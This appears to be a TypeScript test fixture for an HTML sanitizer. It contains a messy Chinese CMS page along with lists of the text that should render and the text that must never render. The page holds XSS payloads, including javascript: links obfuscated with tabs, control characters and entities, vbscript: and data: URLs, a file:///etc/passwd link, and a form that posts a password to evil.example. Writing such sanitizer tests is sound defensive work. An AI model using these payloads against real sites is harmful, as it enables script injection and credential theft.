/**
 * A page of rich text as CMS editors and word processors leave it: presentational and unknown
 * tags, styled spans, a table, line breaks, entities, and the dangerous parts a page must never
 * show or run.
 */
export const CMS_PAGE = `<!DOCTYPE html>
<html>
<head><meta charset="utf-8"><title>页眉标题</title><style>.notice { color: red }</style><script>var token = 'leaked';</script></head>
<body>
<!--[if gte mso 9]><xml><w:WordDocument>批注</w:WordDocument></xml><![endif]-->
<center><font size="5" color="#c00" face="黑体"><b>春季认养公告</b></font></center>
<p style="text-indent:2em"><span style="font-family:宋体;font-size:14px;color:rgb(51,51,51)">各位会员：</span><font color="red">即日起</font>开放认养。<o:p></o:p></p>
<p class="MsoNormal"><span lang="EN-US" style="mso-bidi-font-size:10.5pt">饲料鸡<span style="color:#999">&nbsp;&amp;&nbsp;</span>跑山鸡</span></p>
<div align="center"><font><strong>价格一览</strong><font size="2">（单位：元）</font></font></div>
<table border="1" cellspacing="0"><caption>品种价格表</caption><tbody>
<tr><th>品种</th><th>价格</th></tr>
<tr><td><font color="#333">绿蛋鸡</font></td><td><span style="color:red">&yen;128.00</span></td></tr>
</tbody></table>
第一行<br>第二行<br/>第三行
<p>单价 &lt; 200 &amp;&amp; &gt; 100，&quot;限时优惠&quot; &copy;禾栖 &#20013;&#x6587;</p>
<section><xyz-card><xyz-title>卡片标题</xyz-title><xyz-body>卡片<u>正文</u></xyz-body></xyz-card></section>
<marquee scrollamount="3">滚动通知</marquee>
<p onclick="alert('click')">详情请看<a href="javascript:alert('link')" onclick="steal()">坏链接</a>或<a href=" https://www.heqi.example/spring ">好链接</a></p>
<p>意见请发邮件至<a href="mailto:service@heqi.example">客服邮箱</a>，或拨打<a href=" TEL:400-800-1234 ">客服电话</a></p>
<p>另见<a href="jav&#x09;ascript:alert('tab')">伪装一</a><a href="&#x01; JaVaScRiPt:alert('control')">伪装二</a><a href="java&#10;script:alert('line')">伪装三</a><a href="&#106;avascript&colon;alert('entity')">伪装四</a><a href="vbscript:msgbox('vb')">伪装五</a><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">伪装六</a><a href="file:///etc/passwd">伪装七</a></p>
<iframe src="https://evil.example/frame"><p>框架内容</p></iframe>
<object data="https://evil.example/x.swf"><param name="movie" value="x.swf">插件内容</object>
<form action="https://evil.example/steal"><label>请输入密码</label><input name="pw" value="表单内容"><button>提交</button></form>
<p>结尾<script>alert('script')</script>段落<style>p { color: red }</style>完</p>
</body>
</html>`;

/** Words of `CMS_PAGE`, each drawn in one piece. */
export const CMS_WORDS = [
  '春季认养公告',
  '各位会员：',
  '即日起',
  '开放认养。',
  '饲料鸡',
  '跑山鸡',
  '价格一览',
  '（单位：元）',
  '品种价格表',
  '品种',
  '价格',
  '绿蛋鸡',
  '¥128.00',
  '第一行',
  '第二行',
  '第三行',
  '单价 < 200 && > 100，"限时优惠" ©禾栖 中文',
  '卡片标题',
  '卡片',
  '正文',
  '滚动通知',
  '详情请看',
  '坏链接',
  '好链接',
  '意见请发邮件至',
  '客服邮箱',
  '客服电话',
  '另见伪装一伪装二伪装三伪装四伪装五伪装六伪装七',
  '结尾',
  '段落',
  '完',
];

/** What must never reach the screen from `CMS_PAGE`. */
export const CMS_NEVER_SHOWN = [
  '页眉标题',
  'color: red',
  'leaked',
  '批注',
  'alert(',
  'steal',
  'evil.example',
  '框架内容',
  '插件内容',
  '请输入密码',
  '表单内容',
  '提交',
];

/** The one web address of `CMS_PAGE`, as a tap on its link hands it over. */
export const CMS_LINK = 'https://www.heqi.example/spring';

/** The mail and phone links of `CMS_PAGE`: their texts and the addresses a tap on them opens. */
export const CMS_LAUNCHED: [text: string, address: string][] = [
  ['客服邮箱', 'mailto:service@heqi.example'],
  ['客服电话', 'tel:400-800-1234'],
];

/** Texts of `CMS_PAGE`'s links to a script or a file, each disguised as a browser would still run it. */
export const CMS_DISGUISED = ['坏链接', '伪装一', '伪装二', '伪装三', '伪装四', '伪装五', '伪装六', '伪装七'];
